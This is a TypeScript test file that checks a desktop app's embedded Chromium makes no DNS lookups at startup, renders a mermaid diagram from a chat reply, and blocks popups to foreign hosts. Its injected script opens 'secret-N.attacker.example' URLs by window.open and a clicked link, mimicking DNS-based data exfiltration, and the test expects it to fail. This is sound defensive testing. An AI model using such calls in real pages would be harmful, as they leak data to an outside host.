// The pages need no public name: the built program's Chromium resolves none while it starts,
// answers a chat with a diagram and refuses a popup to a foreign host. Its lookups are watched by a
// loopback name server that a private resolv.conf (bind-mounted in a mount namespace of the
// browser's own) sends them to.
import { execFile } from 'node:child_process';
import { chmodSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { promisify } from 'node:util';
import { afterAll, beforeAll, expect, it } from 'vitest';
import { describeBrowser } from '../browser/chromium';
import { startAiServer, type AiTestServer } from '../servers/ai-server';
import { NameServer } from '../servers/name-server';
import { chromiumWithDevTools, waitUntilAsync } from './probe';
import { ownAi, Sandbox } from './harness';

const run = promisify(execFile);
const diagram = 'Here is the flow:\n\n```mermaid\ngraph TD\n  A[Client] --> B[Server]\n```\n';

/** Runs a command with the private resolv.conf in a mount namespace of its own. */
const inNamespace = (resolvConf: string, command: string[]) => [
  'unshare', '--mount', '--propagation', 'private', 'sh', '-c', 'mount --bind "$0" /etc/resolv.conf && exec "$@"', resolvConf, ...command,
];

/** Why the lookups cannot be watched here, or null: the name server needs port 53 and the namespace root. */
async function watchProblem(): Promise<string | null> {
  if (process.getuid?.() !== 0) return 'not root: no port 53 and no mount namespace';
  try {
    await run('unshare', ['--mount', '--propagation', 'private', 'true']);
    return null;
  } catch (err) {
    return `no mount namespace: ${(err as Error).message}`;
  }
}

describeBrowser('name lookups of the built program', () => {
  const sandbox = new Sandbox('korvanta-names-');
  let ai: AiTestServer;
  let names: NameServer | null = null;
  let problem: string | null = null;

  beforeAll(async () => {
    problem = await watchProblem();
    if (problem) {
      console.log(`[names] not watched: ${problem}`);
      return;
    }
    // A loopback address of its own, so no other name server on this machine is in the way.
    try {
      names = await new NameServer(`127.53.${1 + (process.pid % 200)}.${1 + Math.floor(Math.random() * 250)}`).start();
    } catch (err) {
      console.log(`[names] not watched: no name server on port 53 (${(err as Error).message})`);
      return;
    }
    ai = await startAiServer();
    ai.fallback = { pieces: [diagram], text: diagram };
  });

  afterAll(() => sandbox.close(() => ai?.close(), () => names?.close()));

  it('asks no name server while it starts, answers with a diagram and refuses a popup', async ({ skip }) => {
    if (!names) skip();
    const server = names!;
    const resolvConf = path.join(sandbox.dir('net'), 'resolv.conf');
    writeFileSync(resolvConf, server.resolvConf());
    // The watch works: a lookup through the same namespace reaches the server.
    const [command, ...args] = inNamespace(resolvConf, ['getent', 'hosts', 'control.example']);
    // No such name: getent ends with 2, after asking.
    await run(command, args).catch(() => undefined);
    expect(server.asked).toContain('control.example');
    server.asked.length = 0;

    const devtools = chromiumWithDevTools(sandbox.dir('tools'));
    const launcher = path.join(sandbox.dir('tools'), 'chromium-private-names');
    writeFileSync(launcher, `#!/bin/sh\nexec ${inNamespace(resolvConf, [devtools]).map((a) => `'${a.replace(/'/g, `'\\''`)}'`).join(' ')} "$@"\n`);
    chmodSync(launcher, 0o755);
    sandbox.writeSettings({ ...ownAi(ai), __v: 5 });
    const { devTools, panel, invoke, diagnose } = await sandbox.open({ env: { CHROMIUM_PATH: launcher } });

    await invoke('chat:send', 'Draw the request flow');
    await waitUntilAsync(async () => devTools.evaluate<boolean>(panel, "!!document.querySelector('svg[id^=\"mermaid\"], .mermaid svg, svg[aria-roledescription]')"), 30_000, 'the diagram')
      .catch(diagnose);
    // A refused popup, by script and by a link: its host name carries data out if it is looked up.
    await devTools.evaluate(panel, `(() => {
      window.open('https://secret-1.attacker.example/x');
      const a = document.createElement('a');
      a.href = 'https://secret-2.attacker.example/y';
      a.target = '_blank';
      document.body.append(a);
      a.click();
      a.remove();
      return true;
    })()`);
    // Time for any lookup, speculative ones included, to leave.
    await new Promise((resolve) => setTimeout(resolve, 3_000));
    expect(server.asked).toEqual([]);
  }, 120_000);
});
